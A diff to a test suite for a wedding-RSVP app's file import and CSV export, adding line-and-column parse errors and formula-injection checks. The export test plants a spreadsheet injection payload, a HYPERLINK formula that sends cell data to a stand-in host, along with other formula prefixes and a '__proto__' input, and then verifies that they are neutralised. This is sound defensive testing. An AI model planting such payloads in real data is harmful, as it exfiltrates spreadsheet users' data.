@@ -32,6 +32,29 @@ async function snapshot(t: TestServer) {
   return out;
 }
 
+/** The cells of a CSV text split at `separator`, honouring quotes at a cell's start. */
+function splitCells(csv: string, separator: string): string[] {
+  const cells: string[] = [];
+  for (const line of csv.split('\r\n')) {
+    let i = 0;
+    while (i <= line.length) {
+      let cell = '';
+      if (line[i] === '"') {
+        for (i++; i < line.length && !(line[i] === '"' && line[i + 1] !== '"'); i++) {
+          cell += line[i];
+          if (line[i] === '"') i++;
+        }
+        i++;
+      }
+      const end = line.indexOf(separator, i);
+      cell += line.slice(i, end < 0 ? line.length : end);
+      cells.push(cell);
+      i = end < 0 ? line.length + 1 : end + 1;
+    }
+  }
+  return cells;
+}
+
 async function cli(t: TestServer, args: string[]) {
   let out = '';
   const errs: string[] = [];
@@ -91,7 +114,7 @@ describe('import', () => {
         ).id,
       })
     ).data!.updateInvitation.bus;
-    await gql(t.graphqlUrl, doc.TAKE_SEAT, { guestId: id, passengerNo: 1 });
+    await gql(t.graphqlUrl, doc.TAKE_SEAT, { guestId: id, busId: bus.id, passengerNo: 1 });
     const answered = await t.db
       .selectFrom('invitations')
       .selectAll()
@@ -138,7 +161,7 @@ describe('import', () => {
     expect(after.table_id).not.toBe(answered.table_id);
     expect(await t.db.selectFrom('rsvps').selectAll().execute()).toEqual(reply);
     const big = await t.db.selectFrom('buses').selectAll().where('id', '=', bus.id).executeTakeFirstOrThrow();
-    expect(big).toMatchObject({ seat_capacity: 45, remaining_seats: 44 });
+    expect(big).toMatchObject({ seat_capacity: 45, remaining_seats: 44, free_seats: 44 });
     const names = (await gql<{ allStarters: { name: string }[] }>(t.graphqlUrl, doc.STARTERS)).data!
       .allStarters;
     expect(names.map((s) => s.name)).toEqual(['Light soup', 'Garden salad']);
@@ -157,7 +180,7 @@ describe('import', () => {
     ).id;
     await gql(t.graphqlUrl, doc.CHOOSE_BUS, { guestId: kofi, busId });
     expect(
-      (await gql(t.graphqlUrl, doc.TAKE_SEAT, { guestId: kofi, passengerNo: 2 })).errors,
+      (await gql(t.graphqlUrl, doc.TAKE_SEAT, { guestId: kofi, busId, passengerNo: 2 })).errors,
     ).toBeUndefined();
 
     const before = await snapshot(t);
@@ -167,40 +190,60 @@ describe('import', () => {
     const text = JSON.stringify(edited, null, 2);
     const file = parseWeddingFile(text);
     const line = text.split('\n').findIndex((l) => l.includes('"seatCapacity": 1')) + 1;
-    await expect(importWedding(t.db, file.data, { lineOf: file.lineOf })).rejects.toThrow(
-      new WeddingFileError('', '', line).message.replace(/: $/, ':'),
+    await expect(importWedding(t.db, file.data, { positionOf: file.positionOf })).rejects.toThrow(
+      `line ${line}, column `,
     );
     expect(await snapshot(t)).toEqual(before);
   });
 });
 
 describe('a malformed file', () => {
+  const bus = (seats: string) =>
+    `{\n  "groupTransportations": [\n    { "place": "P", "departureTime": "T",\n      "buses": [{ "regNumber": "R", "seatCapacity": ${seats} }] }\n  ]\n}`;
   it.each([
-    ['{\n  "invitations": [\n    { "code": "ABC12345" "firstName": "A" }\n  ]\n}', 3, /expected "," or "}"/],
-    ['{\n  "hotels": [\n    { "name": "H", "chargePerNight": "cheap" }\n  ]\n}', 3, /price/],
+    [
+      '{\n  "invitations": [\n    { "code": "ABC12345" "firstName": "A" }\n  ]\n}',
+      3,
+      26,
+      /expected "," or "}"/,
+    ],
+    ['{\n  "hotels": [\n    { "name": "H", "chargePerNight": "cheap" }\n  ]\n}', 3, 20, /price/],
     [
       '{\n  "invitations": [\n    { "code": "ABC12345", "firstname": "A", "lastName": "B" }\n  ]\n}',
       3,
+      27,
       /unknown field "firstname"/,
+    ],
+    [
+      '{\n  "invitations": [\n    { "code": "ABC12345", "lastName": "B" }\n  ]\n}',
+      3,
+      5,
+      /"firstName" is missing/,
     ],
     [
       '{\n  "invitations": [\n    { "code": "A1B2C3", "firstName": "A", "lastName": "B" },\n    { "code": "a1b2c3 ", "firstName": "C", "lastName": "D" }\n  ]\n}',
       4,
+      7,
       /listed twice/,
     ],
     [
       '{\n  "schedules": {\n    "lunch": [{ "eventDate": "Sunday", "eventTime": "1 PM" }]\n  }\n}',
       3,
+      17,
       /ISO 8601/,
     ],
-    [
-      '{\n  "groupTransportations": [\n    { "place": "P", "departureTime": "T",\n      "buses": [{ "regNumber": "R", "seatCapacity": 2.5 }] }\n  ]\n}',
-      4,
-      /whole number of seats/,
-    ],
-    ['{\n  "starters": ["Soup",\n  ""]\n}', 3, /must not be empty/],
-    ['{ "starters": ["Soup"] }\n}', 2, /after the end/],
-  ])('%#: is refused at its line with the reason', (text, line, reason) => {
+    [bus('2.5'), 4, 37, /whole number of seats/],
+    [bus('501'), 4, 37, /whole number of seats/],
+    ['{\n  "starters": ["Soup",\n  ""]\n}', 3, 3, /must not be empty/],
+    ['{ "starters": ["Soup"] }\n}', 2, 1, /after the end/],
+    // JSON.parse refuses a raw tab inside quotes, and so does the file.
+    ['{ "starters": ["Light\tsoup"] }', 1, 22, /control character/],
+    ['{ "starters": ["Light\\u0000soup"] }', 1, 16, /control character/],
+    ['{ "veges": ["Okra\\nstew"] }', 1, 13, /control character/],
+    ['{"__proto__": {"invitations": []}}', 1, 2, /"__proto__"/],
+    [`{ "starters": ${'['.repeat(100_000)}`, 1, 46, /nested more than 32 levels/],
+    ['', 1, 1, /expected a value, found the end of the file/],
+  ])('%#: is refused at its line and column with the reason', (text, line, column, reason) => {
     let error: unknown;
     try {
       parseWeddingFile(text);
@@ -208,8 +251,18 @@ describe('a malformed file', () => {
       error = e;
     }
     expect(error).toBeInstanceOf(WeddingFileError);
-    expect((error as WeddingFileError).line).toBe(line);
+    expect((error as WeddingFileError).position).toEqual({ line, column });
     expect((error as WeddingFileError).message).toMatch(reason);
+  });
+
+  it('reads a file that starts with a byte-order mark', () => {
+    expect(parseWeddingFile('\uFEFF{ "starters": [" Soup "] }').data).toEqual({ starters: ['Soup'] });
+  });
+
+  it('refuses an own "__proto__" in data built in code too', async () => {
+    await expect(importWedding(t.db, JSON.parse('{"__proto__": {"starters": ["X"]}}'))).rejects.toThrow(
+      /unknown field "__proto__"/,
+    );
   });
 });
 
@@ -228,7 +281,16 @@ describe('the organisers’ command line', () => {
     const before = await snapshot(t);
     const refused = await cli(t, ['import', bad]);
     expect(refused.code).toBe(1);
-    expect(refused.err).toBe(`${bad}: line 3: expected a value, found ","; nothing was changed`);
+    expect(refused.err).toBe(`${bad}: line 3, column 12: expected a value, found ","; nothing was changed`);
+    // A NUL in a name is refused before the database sees it (PostgreSQL cannot store one).
+    writeFileSync(
+      bad,
+      '{\n  "invitations": [{ "code": "NUL00001", "firstName": "A\\u0000", "lastName": "B" }]\n}\n',
+    );
+    expect(await cli(t, ['import', bad])).toMatchObject({
+      code: 1,
+      err: `${bad}: line 2, column 41: a text may not hold a control character (a tab, a line break or another invisible code); nothing was changed`,
+    });
     expect(await snapshot(t)).toEqual(before);
   });
 
@@ -267,22 +329,38 @@ describe('the organisers’ command line', () => {
       registrationNo: 'GR 12',
     });
 
+    const esi = await idOf('GHI24680');
+    const attack = 'VW Golf;=HYPERLINK("http://x.example/?"&A1,"open")';
+    await gql(t.graphqlUrl, doc.CREATE_VEHICLE, {
+      invitationId: esi,
+      modelName: attack,
+      registrationNo: '@SUM(1)| -2+3,+1',
+    });
+
     const file = path.join(dir, 'answers.csv');
     expect((await cli(t, ['export', file])).code).toBe(0);
-    const rows = readFileSync(file, 'utf8').trimEnd().split('\r\n');
+    const csv = readFileSync(file, 'utf8');
+    const rows = csv.trimEnd().split('\r\n');
     expect(rows[0]).toBe(
-      'code,first_name,last_name,table,reply,prewedding,wedding,banquet,lunch,starter,main_dish,days_of_stay,transport,car_model,car_registration,bus,departure,passenger_no',
+      '"code","first_name","last_name","table","reply","prewedding","wedding","banquet","lunch","starter","main_dish","days_of_stay","transport","car_model","car_registration","bus","departure","passenger_no"',
     );
-    const byCode = Object.fromEntries(rows.slice(1).map((r) => [r.split(',')[0], r]));
+    const byCode = Object.fromEntries(rows.slice(1).map((r) => [r.split(',')[0].replace(/"/g, ''), r]));
     expect(Object.keys(byCode)).toHaveLength(5);
     expect(byCode.ABC12345).toBe(
-      'ABC12345,Ama,Owusu,Table 3,attending,Alone,Partner,Alone,no,Garden salad,,,bus,,,GR-1234-27,City Hotel Saturday 1:00 PM,1',
+      '"ABC12345","Ama","Owusu","Table 3","attending","Alone","Partner","Alone","no","Garden salad",,,"bus",,,"GR-1234-27","City Hotel Saturday 1:00 PM",1',
     );
     expect(byCode.DEF67890).toBe(
-      'DEF67890,Kofi,Mensah,Table 3,declined,,,,,,Jollof with chicken,,own car,"Kia, ""Rio""",GR 12,,,',
+      '"DEF67890","Kofi","Mensah","Table 3","declined",,,,,,"Jollof with chicken",,"own car","Kia, ""Rio""","GR 12",,,',
     );
-    expect(byCode.GHI24680).toBe('GHI24680,Esi,Quaye,,no reply,,,,,,,,,,,,,');
-    expect(byCode.CLI00001).toMatch(/^CLI00001,'=cmd,Test,/);
+    expect(byCode.GHI24680).toMatch(
+      /^"GHI24680","Esi","Quaye",,"no reply",,,,,,,,"own car","VW Golf;'=HYPERLINK\(""http:\/\/x.example\/\?""&A1,""open""\)","'@SUM\(1\)\| '-2\+3,'\+1",,,$/,
+    );
+    expect(byCode.CLI00001).toMatch(/^"CLI00001","'=cmd","Test",/);
+
+    // Split as a spreadsheet of any locale would: no cell starts a formula.
+    for (const separator of [',', ';', '\t', '|']) {
+      for (const cell of splitCells(csv, separator)) expect(cell).not.toMatch(/^[\s"]*[=+\-@]/);
+    }
   });
 
   it('runs as `npm run wedding` and refuses a missing file with one line', () => {
